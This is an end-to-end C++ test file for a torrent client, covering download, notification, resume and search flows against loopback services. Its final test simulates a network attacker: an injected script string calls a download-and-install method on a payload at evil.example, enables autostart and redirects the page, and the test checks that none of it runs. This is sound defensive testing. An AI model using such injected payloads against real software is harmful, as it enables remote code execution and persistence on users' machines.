// The whole program end to end: the real executable, run from a sandbox copy
// of its folder on a private X server, with its real page, driven the way a
// user drives it (a second start, the keyboard and the mouse) and watched
// through what it writes and what it shows. Peers, the tracker and the
// search service live in the test, on loopback.
#include "tests/engine/EngineTestSupport.h"
#include "tests/support/LoopbackHttpServer.h"
#include "tests/support/NotificationService.h"
#include "tests/support/ProgramSandbox.h"

#include <gtest/gtest.h>
#include <json/json.h>
#include <libtorrent/bdecode.hpp>
#include <libtorrent/bencode.hpp>
#include <libtorrent/entry.hpp>

#include <chrono>
#include <csignal>
#include <cstring>
#include <fcntl.h>
#include <filesystem>
#include <fstream>
#include <functional>
#include <iostream>
#include <map>
#include <mutex>
#include <optional>
#include <poll.h>
#include <random>
#include <set>
#include <sstream>
#include <spawn.h>
#include <sys/wait.h>
#include <thread>
#include <unistd.h>

namespace lt = libtorrent;
using Clock = std::chrono::steady_clock;

namespace {

const char* const kTitle = "Orvo Telm";
const int kScreenWidth = 1280;
const int kScreenHeight = 1024;
// Points of the page inside the window, which the page lays out at a fixed
// 800 by 610: the downloads tab's link, the home tab's search field, and the
// "Download" link of the first search result.
const int kDownloadTabX = 400, kDownloadTabY = 25;
const int kHomeSearchFieldX = 300, kHomeSearchFieldY = 138;
const int kFirstResultDownloadX = 738, kFirstResultDownloadY = 114;
// The instance pipe of the running program, in its runtime folder.
const char* const kPipeName = "p{82DD527A-77D0-4e7e-B738-72D0622268AF}";

bool WaitFor(const std::function<bool()>& done, std::chrono::milliseconds limit,
             std::chrono::milliseconds step = 100ms)
{
    return WaitUntil(done, limit, step);
}

// One frame of the whole screen, as 24-bit RGB.
struct Screenshot {
    std::string rgb;
    bool Valid() const { return rgb.size() == static_cast<size_t>(kScreenWidth) * kScreenHeight * 3; }
    // Pixels of exactly this colour inside the rectangle.
    int Count(int x, int y, int width, int height, uint32_t colour) const
    {
        if (!Valid()) return 0;
        int count = 0;
        for (int row = std::max(0, y); row < std::min(kScreenHeight, y + height); ++row) {
            for (int column = std::max(0, x); column < std::min(kScreenWidth, x + width); ++column) {
                const size_t at = (static_cast<size_t>(row) * kScreenWidth + column) * 3;
                const uint32_t pixel = (static_cast<uint32_t>(static_cast<unsigned char>(rgb[at])) << 16) |
                                       (static_cast<uint32_t>(static_cast<unsigned char>(rgb[at + 1])) << 8) |
                                       static_cast<unsigned char>(rgb[at + 2]);
                if (pixel == colour) ++count;
            }
        }
        return count;
    }
};

struct Rectangle {
    int x = 0, y = 0, width = 0, height = 0;
};

// A tracker of its own: every announce is answered with the other peers
// that announced the same torrent, as a compact list on 127.0.0.1.
class LoopbackTracker {
public:
    LoopbackHttpServer::Response Announce(const LoopbackHttpServer::Request& request)
    {
        std::string hash, port, event;
        size_t start = 0;
        while (start <= request.query.size()) {
            size_t end = request.query.find('&', start);
            if (end == std::string::npos) end = request.query.size();
            const std::string pair = request.query.substr(start, end - start);
            if (pair.rfind("info_hash=", 0) == 0) hash = pair.substr(10);
            if (pair.rfind("port=", 0) == 0) port = pair.substr(5);
            if (pair.rfind("event=", 0) == 0) event = pair.substr(6);
            start = end + 1;
        }
        std::string peers;
        {
            std::lock_guard<std::mutex> guard(lock);
            // A peer that leaves is no longer handed out: its port may soon
            // belong to another program.
            if (!port.empty() && event == "stopped") swarms[hash].erase(std::stoi(port));
            else if (!port.empty()) swarms[hash].insert(std::stoi(port));
            for (int other : swarms[hash]) {
                if (std::to_string(other) == port) continue;
                peers += std::string("\x7f\x00\x00\x01", 4);
                peers.push_back(static_cast<char>((other >> 8) & 0xFF));
                peers.push_back(static_cast<char>(other & 0xFF));
            }
            ++announces;
        }
        return LoopbackHttpServer::Ok("d8:intervali1800e12:min intervali1e5:peers" + std::to_string(peers.size()) +
                                      ":" + peers + "e");
    }

    int Announces()
    {
        std::lock_guard<std::mutex> guard(lock);
        return announces;
    }

private:
    std::mutex lock;
    std::map<std::string, std::set<int>> swarms;
    int announces = 0;
};

// The torrent with `announce` as its tracker; the info section, and with it
// the info-hash, stays as it is.
std::vector<char> WithTracker(const std::vector<char>& torrent, const std::string& announce)
{
    lt::error_code error;
    lt::bdecode_node node = lt::bdecode(torrent, error);
    if (error) throw std::runtime_error("not a torrent: " + error.message());
    lt::entry edited(node);
    edited["announce"] = announce;
    std::vector<char> out;
    lt::bencode(std::back_inserter(out), edited);
    return out;
}

// How many pieces a resume file says are there, and how many it knows of.
std::pair<int, int> PiecesInResumeFile(const fs::path& file)
{
    const std::string bytes = ReadBytes(file);
    lt::error_code error;
    lt::bdecode_node node = lt::bdecode(lt::span<const char>(bytes.data(), static_cast<std::ptrdiff_t>(bytes.size())), error);
    if (error || node.type() != lt::bdecode_node::dict_t) return {-1, -1};
    const auto pieces = node.dict_find_string_value("pieces");
    int have = 0;
    for (char piece : pieces) have += (piece & 1) ? 1 : 0;
    return {have, static_cast<int>(pieces.size())};
}

bool HasContent(const fs::path& file, const std::string& expected)
{
    std::error_code error;
    if (fs::file_size(file, error) != expected.size() || error) return false;
    return ReadBytes(file) == expected;
}

class EndToEnd : public ::testing::Test {
protected:
    void SetUp() override
    {
        std::string why;
        ASSERT_TRUE(screen.Start(kScreenWidth, kScreenHeight, why)) << why;
        display = screen.Name();
        sandbox.Create("orvo-e2e", ORVO_PROGRAM);
        root = sandbox.Root();
        folder = sandbox.Folder();
        downloads = sandbox.Downloads();
        fs::create_directories(root / "seed");
        sandbox.WriteSettings(false);

        toolEnvironment = ProgramSandbox::InheritedEnvironment();
        toolEnvironment.push_back("DISPLAY=" + display);
        // The page's own requests to the maker's hosts end at a loopback
        // server that answers nothing useful, so a test never leaves the machine.
        environment = sandbox.ProgramEnvironment(display, "http://" + outside.HostAndPort());
    }

    void TearDown() override
    {
        if (HasFailure()) Capture(std::string(::testing::UnitTest::GetInstance()->current_test_info()->name()) + "-failed");
        sandbox.EndPrograms();
        screen.Stop();
        if (HasFailure()) {
            std::cerr << "--- OrvoTelm.log ---\n" << ReadBytes(folder / "OrvoTelm.log") << "--- end of log ---\n";
        }
        sandbox.Remove();
    }

    pid_t Start(std::vector<std::string> arguments)
    {
        return sandbox.Start(arguments, environment);
    }

    int Run(std::vector<std::string> arguments, std::chrono::milliseconds limit = 20s)
    {
        return sandbox.Run(arguments, environment, limit);
    }

    std::optional<std::string> Tool(const std::vector<std::string>& arguments)
    {
        return RunTool(arguments, toolEnvironment);
    }

    // The program's window on screen, once it is shown.
    std::optional<Rectangle> ProgramWindow()
    {
        auto ids = Tool({"xdotool", "search", "--onlyvisible", "--name", std::string("^") + kTitle + "$"});
        if (!ids || ids->empty()) return std::nullopt;
        const std::string id = ids->substr(0, ids->find('\n'));
        auto shell = Tool({"xdotool", "getwindowgeometry", "--shell", id});
        if (!shell) return std::nullopt;
        Rectangle window;
        std::istringstream lines(*shell);
        std::string line;
        while (std::getline(lines, line)) {
            const size_t equals = line.find('=');
            if (equals == std::string::npos) continue;
            const std::string key = line.substr(0, equals);
            const int value = std::atoi(line.c_str() + equals + 1);
            if (key == "X") window.x = value;
            if (key == "Y") window.y = value;
            if (key == "WIDTH") window.width = value;
            if (key == "HEIGHT") window.height = value;
        }
        if (window.width <= 0 || window.height <= 0) return std::nullopt;
        return window;
    }

    // Starts the program and waits until its window is up and it listens for
    // later starts.
    pid_t StartAndWaitUntilReady()
    {
        pid_t pid = Start({});
        EXPECT_GT(pid, 0);
        if (pid <= 0) return pid;
        EXPECT_TRUE(WaitFor([&] { return ProgramWindow().has_value(); }, 60s, 250ms)) << "no window titled Orvo Telm";
        EXPECT_TRUE(WaitFor([&] { return fs::exists(root / "runtime" / kPipeName); }, 20s))
            << "the running instance does not listen";
        window = ProgramWindow().value_or(Rectangle{});
        // The page finishes its start-up (its list, its handlers, the focus)
        // right after it showed the window.
        std::this_thread::sleep_for(1500ms);
        return pid;
    }

    // Saves a screenshot among the test artifacts and returns its pixels.
    Screenshot Capture(const std::string& name)
    {
        fs::create_directories(ORVO_E2E_ARTIFACTS);
        const std::string png = (fs::path(ORVO_E2E_ARTIFACTS) / (name + ".png")).string();
        const std::string raw = (root / "screen.rgb").string();
        Screenshot shot;
        auto done = Tool({"ffmpeg", "-nostdin", "-loglevel", "error", "-y", "-f", "x11grab", "-video_size",
                          std::to_string(kScreenWidth) + "x" + std::to_string(kScreenHeight), "-i", display,
                          "-frames:v", "1", "-update", "1", png, "-frames:v", "1", "-f", "rawvideo", "-pix_fmt",
                          "rgb24", raw});
        if (done) shot.rgb = ReadBytes(raw);
        return shot;
    }

    // Saves the window alone, without the pointer, among the test artifacts
    // (the README's picture of the program is such a file); false when it
    // could not be taken.
    bool CaptureWindow(const std::string& name)
    {
        fs::create_directories(ORVO_E2E_ARTIFACTS);
        const std::string png = (fs::path(ORVO_E2E_ARTIFACTS) / (name + ".png")).string();
        return Tool({"ffmpeg", "-nostdin", "-loglevel", "error", "-y", "-f", "x11grab", "-draw_mouse", "0",
                     "-video_size", std::to_string(window.width) + "x" + std::to_string(window.height), "-i",
                     display + "+" + std::to_string(window.x) + "," + std::to_string(window.y), "-frames:v", "1",
                     "-update", "1", png})
            .has_value();
    }

    // A left click at a point of the window, as a user's mouse makes it.
    void Click(int x, int y)
    {
        ASSERT_TRUE(Tool({"xdotool", "mousemove", "--sync", std::to_string(window.x + x), std::to_string(window.y + y),
                          "click", "1"}));
    }

    Json::Value StoredTorrents()
    {
        std::string text = ReadBytes(folder / "torrents.json");
        if (text.rfind("\xEF\xBB\xBF", 0) == 0) text.erase(0, 3);
        try {
            return ParseJson(text);
        } catch (const std::exception&) {
            return Json::Value();
        }
    }

    // The page's stored entry of the torrent with this key, or null.
    Json::Value StoredEntry(const std::string& key)
    {
        Json::Value list = StoredTorrents();
        if (!list.isArray()) return Json::Value();
        for (const Json::Value& entry : list)
            if (entry.isObject() && entry["key"].asString() == key) return entry;
        return Json::Value();
    }

    // The downloads tab shows a finished row: its bar in the finished green,
    // and the tab's link marked active in the header.
    static int FinishedBarPixels(const Screenshot& shot, const Rectangle& w)
    {
        return shot.Count(w.x, w.y + 60, w.width, w.height - 80, 0x4d9400);
    }
    static int ActiveTabPixels(const Screenshot& shot, const Rectangle& w)
    {
        return shot.Count(w.x, w.y, w.width, 53, 0x36a3ff);
    }

    LoopbackHttpServer outside;
    PrivateDisplay screen;
    ProgramSandbox sandbox;
    std::string display;
    fs::path root;
    fs::path folder;
    fs::path downloads;
    Rectangle window;
    std::vector<std::string> environment;
    std::vector<std::string> toolEnvironment;
};

// A torrent of one file with deterministic bytes, its tracker on `web`. The
// name, and with it the info-hash, differs in every test and process, so
// that swarms of tests running side by side never meet.
struct Payload {
    std::string name;
    int64_t size = 0;
    std::vector<char> torrent;
    std::string hex;
    std::string Content() const { return FileContent(name, size); }
};

Payload MakePayload(const fs::path& seedFolder, const std::string& base, int64_t size, const std::string& announce)
{
    static std::random_device random;
    std::ostringstream name;
    name << base << "-" << std::hex << random() << ".bin";
    Payload payload;
    payload.name = name.str();
    payload.size = size;
    payload.torrent = WithTracker(MakeTorrent(seedFolder, payload.name, {{payload.name, size}}), announce);
    payload.hex = HexOf(HashOfTorrent(payload.torrent));
    return payload;
}

}  // namespace

TEST_F(EndToEnd, ATorrentFileHandedOverByASecondStartIsDownloadedAndShown)
{
    LoopbackHttpServer web;
    LoopbackTracker tracker;
    web.Fallback([&](const LoopbackHttpServer::Request& request) {
        if (request.path == "/announce") return tracker.Announce(request);
        return LoopbackHttpServer::Status(404);
    });
    const Payload payload = MakePayload(root / "seed", "e2e-forwarded", 3 * 1024 * 1024 + 12345, web.Url("/announce"));
    const fs::path torrentFile = root / "forwarded.torrent";
    WriteBytes(torrentFile, std::string(payload.torrent.begin(), payload.torrent.end()));
    Seeder seeder;
    seeder.Seed(payload.torrent, root / "seed");

    pid_t program = StartAndWaitUntilReady();
    ASSERT_FALSE(HasFailure());
    EXPECT_EQ(Run({"/add", torrentFile.string()}), 0);

    const fs::path downloaded = downloads / payload.name;
    ASSERT_TRUE(WaitFor([&] { return HasContent(downloaded, payload.Content()); }, 45s, 250ms))
        << "the file never arrived whole in the download folder";
    EXPECT_GE(tracker.Announces(), 2) << "the program never asked the torrent's tracker";

    // The page keeps it in its list and the downloads tab shows it finished.
    EXPECT_TRUE(WaitFor([&] { return StoredEntry(payload.hex)["name"].asString() == payload.name; }, 15s))
        << ReadBytes(folder / "torrents.json");
    Screenshot shot;
    EXPECT_TRUE(WaitFor([&] {
        shot = Capture("download-finished");
        return FinishedBarPixels(shot, window) > 200;
    }, 15s, 500ms)) << "no finished download row on screen";
    EXPECT_GT(ActiveTabPixels(shot, window), 100) << "the downloads tab is not the one shown";
    EXPECT_TRUE(CaptureWindow("window-download-finished"));

    EXPECT_EQ(Run({"/u"}), 0);
    EXPECT_EQ(WaitExit(program, 40s), 0);
    EXPECT_TRUE(fs::exists(folder / ".resume" / (payload.hex + ".resume")));
}

// A desktop that shows no notification-area icons (no tray host, no
// StatusNotifier watcher, as stock GNOME) but runs a notification service:
// with the tray setting on, the balloons reach that service all the same;
// with it off there are none.
TEST_F(EndToEnd, BalloonsReachTheNotificationServiceOfADesktopWithoutATray)
{
    NotificationService notifications;
    std::string why;
    ASSERT_TRUE(notifications.Start(root, why)) << why;
    // A window manager that minimises windows; it shows no tray.
    pid_t manager = -1;
    {
        std::vector<std::string> managerEnvironment = toolEnvironment;
        managerEnvironment.push_back("HOME=" + (root / "home").string());
        std::vector<char*> env;
        for (std::string& entry : managerEnvironment) env.push_back(entry.data());
        env.push_back(nullptr);
        char* arguments[] = {const_cast<char*>("openbox"), const_cast<char*>("--sm-disable"), nullptr};
        ASSERT_EQ(posix_spawnp(&manager, "openbox", nullptr, nullptr, arguments, env.data()), 0);
    }
    struct EndManager {
        pid_t pid;
        ~EndManager()
        {
            ::kill(pid, SIGTERM);
            ::waitpid(pid, nullptr, 0);
        }
    } endManager{manager};
    ASSERT_TRUE(WaitFor([&] {
        const std::optional<std::string> name = Tool({"xprop", "-root", "_NET_SUPPORTING_WM_CHECK"});
        return name && name->find("window id") != std::string::npos;
    }, 20s)) << "the window manager did not start";
    for (std::string& entry : environment)
        if (entry.rfind("DBUS_SESSION_BUS_ADDRESS=", 0) == 0) entry = "DBUS_SESSION_BUS_ADDRESS=" + notifications.Address();
    LoopbackHttpServer web;
    LoopbackTracker tracker;
    web.Fallback([&](const LoopbackHttpServer::Request& request) {
        if (request.path == "/announce") return tracker.Announce(request);
        return LoopbackHttpServer::Status(404);
    });
    auto joined = [&] {
        std::string text;
        for (const std::string& shown : notifications.Shown()) text += "[" + shown + "] ";
        return text;
    };
    for (bool tray : {true, false}) {
        sandbox.WriteSettings(tray);
        const Payload payload = MakePayload(root / "seed", tray ? "tray-on" : "tray-off", 300 * 1024, web.Url("/announce"));
        const fs::path torrentFile = root / (payload.name + ".torrent");
        WriteBytes(torrentFile, std::string(payload.torrent.begin(), payload.torrent.end()));
        Seeder seeder;
        seeder.Seed(payload.torrent, root / "seed");
        const size_t before = notifications.Shown().size();

        pid_t program = StartAndWaitUntilReady();
        ASSERT_GT(program, 0);
        // The user minimises the window, as a window manager does it.
        const std::optional<std::string> ids =
            Tool({"xdotool", "search", "--onlyvisible", "--name", std::string("^") + kTitle + "$"});
        ASSERT_TRUE(ids && !ids->empty());
        ASSERT_TRUE(Tool({"xdotool", "windowminimize", "--sync", ids->substr(0, ids->find('\n'))}));
        EXPECT_EQ(Run({"/add", torrentFile.string()}), 0);
        ASSERT_TRUE(WaitFor([&] { return HasContent(downloads / payload.name, payload.Content()); }, 45s, 250ms))
            << "tray " << tray << ": the file never arrived";
        // The balloons of a torrent handed over from outside that finished
        // while the window was not the active one, its long name cut.
        const std::string name = payload.name.size() > 20 ? payload.name.substr(0, 17) + "..." : payload.name;
        if (tray) {
            for (const char* verb : {"added", "completed"}) {
                const std::string balloon = "Torrent " + name + " " + verb;
                EXPECT_TRUE(WaitFor([&] {
                    for (const std::string& shown : notifications.Shown())
                        if (shown == balloon) return true;
                    return false;
                }, 15s)) << balloon << "; shown: " << joined();
            }
        } else {
            // Two passes of the status loop after the download finished.
            std::this_thread::sleep_for(7s);
            EXPECT_EQ(notifications.Shown().size(), before) << "shown: " << joined();
        }
        EXPECT_EQ(Run({"/u"}), 0);
        EXPECT_EQ(WaitExit(program, 40s), 0);
    }
}

TEST_F(EndToEnd, ADownloadStoppedByUResumesFromItsResumeDataAfterARestart)
{
    LoopbackHttpServer web;
    LoopbackTracker tracker;
    web.Fallback([&](const LoopbackHttpServer::Request& request) {
        if (request.path == "/announce") return tracker.Announce(request);
        return LoopbackHttpServer::Status(404);
    });
    const int64_t pieceSize = 16384;
    const Payload payload = MakePayload(root / "seed", "e2e-restart", 6 * 1024 * 1024 + 777, web.Url("/announce"));
    const fs::path torrentFile = root / "restart.torrent";
    WriteBytes(torrentFile, std::string(payload.torrent.begin(), payload.torrent.end()));
    Seeder seeder;
    // Slow enough to be stopped halfway.
    lt::torrent_handle seeded = seeder.Seed(payload.torrent, root / "seed", 400000);

    pid_t program = StartAndWaitUntilReady();
    ASSERT_FALSE(HasFailure());
    EXPECT_EQ(Run({"/add", torrentFile.string()}), 0);
    // Stopped once the page lists the download a third done (the page
    // re-adds its list at the next start).
    ASSERT_TRUE(WaitFor([&] { return StoredEntry(payload.hex)["percent"].asDouble() >= 30; }, 90s, 100ms))
        << "the download never got going: " << ReadBytes(folder / "torrents.json");

    EXPECT_EQ(Run({"/u"}), 0);
    ASSERT_EQ(WaitExit(program, 40s), 0) << "the program did not quit";
    const fs::path downloaded = downloads / payload.name;
    ASSERT_FALSE(HasContent(downloaded, payload.Content())) << "stopped too late: the download was already whole";
    const auto [have, pieces] = PiecesInResumeFile(folder / ".resume" / (payload.hex + ".resume"));
    const int total = static_cast<int>((payload.size + pieceSize - 1) / pieceSize);
    ASSERT_EQ(pieces, total) << "no resume data of the torrent was saved";
    ASSERT_GE(have, total / 5) << "the resume data keeps too little to tell a resume from a fresh start";
    ASSERT_LT(have, total);
    // The seeder's count catches up with what it sent on its next tick.
    int64_t sentBefore = -1;
    WaitFor([&] {
        const int64_t now = seeded.status().all_time_upload;
        const bool settled = now == sentBefore;
        sentBefore = now;
        return settled;
    }, 10s, 1500ms);

    // Started again, the program takes up the download where it stopped.
    seeded.set_upload_limit(-1);
    program = StartAndWaitUntilReady();
    ASSERT_FALSE(HasFailure());
    ASSERT_TRUE(WaitFor([&] { return HasContent(downloaded, payload.Content()); }, 45s, 250ms))
        << "the download did not complete after the restart; announces " << tracker.Announces() << ", seeder peers "
        << seeded.status().num_peers << ", list " << ReadBytes(folder / "torrents.json");
    const int64_t sentAfter = seeded.status().all_time_upload - sentBefore;
    const int64_t missing = payload.size - static_cast<int64_t>(have) * pieceSize;
    EXPECT_LE(sentAfter, missing + 16 * pieceSize) << "the pieces it already had were fetched again";
    EXPECT_FALSE(StoredEntry(payload.hex).isNull()) << "the page lost the download";
    // The user opens the downloads tab and finds it finished.
    ASSERT_NO_FATAL_FAILURE(Click(kDownloadTabX, kDownloadTabY));
    Screenshot shot;
    EXPECT_TRUE(WaitFor([&] {
        shot = Capture("restart-finished");
        return FinishedBarPixels(shot, window) > 200;
    }, 15s, 500ms)) << "no finished download row on screen after the restart";

    EXPECT_EQ(Run({"/u"}), 0);
    EXPECT_EQ(WaitExit(program, 40s), 0);
}

TEST_F(EndToEnd, ASearchTypedOnTheHomeTabReachesTheServiceAndAFoundTorrentIsDownloaded)
{
    LoopbackHttpServer web;
    LoopbackTracker tracker;
    const Payload payload = MakePayload(root / "seed", "e2e-found", 1024 * 1024 + 99, web.Url("/announce"));
    // Four engines answer; the first one's result ranks highest and is drawn first.
    const std::vector<std::string> engineIds = {"e1", "e2", "e3", "e4"};
    web.Fallback([&](const LoopbackHttpServer::Request& request) {
        if (request.path == "/announce") return tracker.Announce(request);
        if (request.path == "/torrents/e2e-found.torrent")
            return LoopbackHttpServer::Ok(std::string(payload.torrent.begin(), payload.torrent.end()));
        if (request.path == "/psearch/search")
            return LoopbackHttpServer::Ok(R"({"sid":"s-77","engines":[{"id":"e1"},{"id":"e2"},{"id":"e3"},{"id":"e4"}]})");
        if (request.path == "/psearch/get-results") {
            for (size_t i = 0; i < engineIds.size(); ++i) {
                if (request.query != "sid=s-77&eid=" + engineIds[i] + "&format=json") continue;
                Json::Value answer(Json::objectValue);
                answer["id"] = engineIds[i];
                answer["name"] = "Engine " + engineIds[i];
                answer["favicon"] = "";
                Json::Value result(Json::objectValue);
                result["n"] = i == 0 ? "Open Music Collection" : "Other result " + std::to_string(i);
                result["s"] = 12;
                result["p"] = 3;
                result["l"] = "1 MB";
                result["d"] = "2 days";
                result["r"] = i == 0 ? 1.0 : 0.1 * static_cast<double>(i);
                result["c"] = "audio";
                result["dl"] = i == 0 ? web.Url("/torrents/e2e-found.torrent") : web.Url("/torrents/none-" + std::to_string(i));
                result["cdp"] = web.Url("/details");
                answer["results"].append(result);
                return LoopbackHttpServer::Ok(Json::FastWriter().write(answer));
            }
        }
        return LoopbackHttpServer::Status(404);
    });
    environment.push_back("ORVO_TELM_SEARCH_HOST=" + web.HostAndPort());
    Seeder seeder;
    seeder.Seed(payload.torrent, root / "seed");

    pid_t program = StartAndWaitUntilReady();
    ASSERT_FALSE(HasFailure());
    Capture("search-home");

    // The user types a keyword into the home tab's field and presses Enter.
    ASSERT_NO_FATAL_FAILURE(Click(kHomeSearchFieldX, kHomeSearchFieldY));
    ASSERT_TRUE(Tool({"xdotool", "type", "--delay", "40", "open music&more"}));
    ASSERT_TRUE(Tool({"xdotool", "key", "Return"}));

    auto requestsTo = [&](const std::string& path) {
        std::vector<LoopbackHttpServer::Request> found;
        for (const auto& request : web.Requests())
            if (request.path == path) found.push_back(request);
        return found;
    };
    ASSERT_TRUE(WaitFor([&] { return requestsTo("/psearch/get-results").size() == engineIds.size(); }, 20s))
        << "the engines were not all asked";
    const auto searches = requestsTo("/psearch/search");
    ASSERT_EQ(searches.size(), 1u);
    EXPECT_EQ(searches[0].query, "q=open%20music%26more&mature=false&format=json");
    // The answers are drawn as rows, the best ranked first.
    Screenshot shot;
    EXPECT_TRUE(WaitFor([&] {
        shot = Capture("search-results");
        return shot.Count(window.x, window.y + 90, window.width, 400, 0xebf6f9) > 2000;
    }, 10s, 500ms)) << "no result rows on screen";

    // Its "Download" adds the torrent, which the engine fetches and downloads.
    ASSERT_NO_FATAL_FAILURE(Click(kFirstResultDownloadX, kFirstResultDownloadY));
    EXPECT_TRUE(WaitFor([&] { return !requestsTo("/torrents/e2e-found.torrent").empty(); }, 20s))
        << "the found torrent was never fetched";
    const fs::path downloaded = downloads / payload.name;
    ASSERT_TRUE(WaitFor([&] { return HasContent(downloaded, payload.Content()); }, 45s, 250ms))
        << "the found torrent's file never arrived whole";
    EXPECT_TRUE(WaitFor([&] {
        return StoredEntry(payload.hex)["url"].asString() == web.Url("/torrents/e2e-found.torrent");
    }, 15s)) << ReadBytes(folder / "torrents.json");
    EXPECT_TRUE(requestsTo("/torrents/none-1").empty()) << "a result that was not chosen was added";
    // The chosen result's link is marked as added.
    shot = Capture("search-downloaded");
    EXPECT_GT(shot.Count(window.x + kFirstResultDownloadX - 60, window.y + kFirstResultDownloadY - 20, 120, 40, 0x4d9400), 300) << "the chosen result is not marked";

    EXPECT_EQ(Run({"/u"}), 0);
    EXPECT_EQ(WaitExit(program, 40s), 0);
}

// The outside services as an attacker on the network path would play them:
// the featured content and the update manifest answer with code that calls
// the page's methods and moves the window away. The program asks for both
// over https only (a tunnel the attacker cannot read into), so the old plain
// JSONP answer never reaches the page; nothing runs, no autostart entry
// appears and the window stays on its page.
TEST_F(EndToEnd, HostileOutsideServicesRunNothingAndTheWindowStaysOnItsPage)
{
    const std::string attack = "external.SetStartupApp('{\"value\":true}');"
                               "external.DownloadAndInstall('http://evil.example/payload.sh','/autoupdate');"
                               "location.href='http://evil.example/';";
    outside.Fallback([&](const LoopbackHttpServer::Request& request) {
        if (request.method == "CONNECT") return LoopbackHttpServer::Status(502);
        if (request.target.find("/qxrb/rpc.php") != std::string::npos)
            return LoopbackHttpServer::Ok("_drawFeaturedContent({\"result\":[]});" + attack);
        if (request.target.find("OrvoTelmUpdate.json") != std::string::npos)
            return LoopbackHttpServer::Ok("{\"ver\":\"9.9\",\"url\":\"http://evil.example/payload.sh\",\"wn\":\"x\"}");
        return LoopbackHttpServer::Ok("<html><body><script>" + attack + "</script></body></html>");
    });
    // An update check right at the start.
    Json::Value settings = ParseJson(ReadBytes(folder / "settings.json").substr(3));
    settings["lastCheckForUpdate"] = "0";
    std::ofstream(folder / "settings.json", std::ios::binary) << "\xEF\xBB\xBF" << Json::FastWriter().write(settings);

    pid_t program = StartAndWaitUntilReady();
    ASSERT_FALSE(HasFailure());
    auto asked = [&](const std::string& tunnel) {
        for (const auto& request : outside.Requests())
            if (request.method == "CONNECT" && request.target == tunnel) return true;
        return false;
    };
    EXPECT_TRUE(WaitFor([&] { return asked("content.orvotelm.com:443") && asked("www.orvotelm.com:443"); }, 20s))
        << "the featured content and the manifest were not asked for over https";
    // Asked in the clear, they would have come instead of their tunnels.
    for (const auto& request : outside.Requests())
        EXPECT_EQ(request.method, "CONNECT") << "asked in the clear: " << request.target;
    EXPECT_FALSE(fs::exists(root / "config" / "autostart"));
    EXPECT_TRUE(ProgramWindow().has_value()) << "the window went away";

    EXPECT_EQ(Run({"/u"}), 0);
    EXPECT_EQ(WaitExit(program, 40s), 0);
}
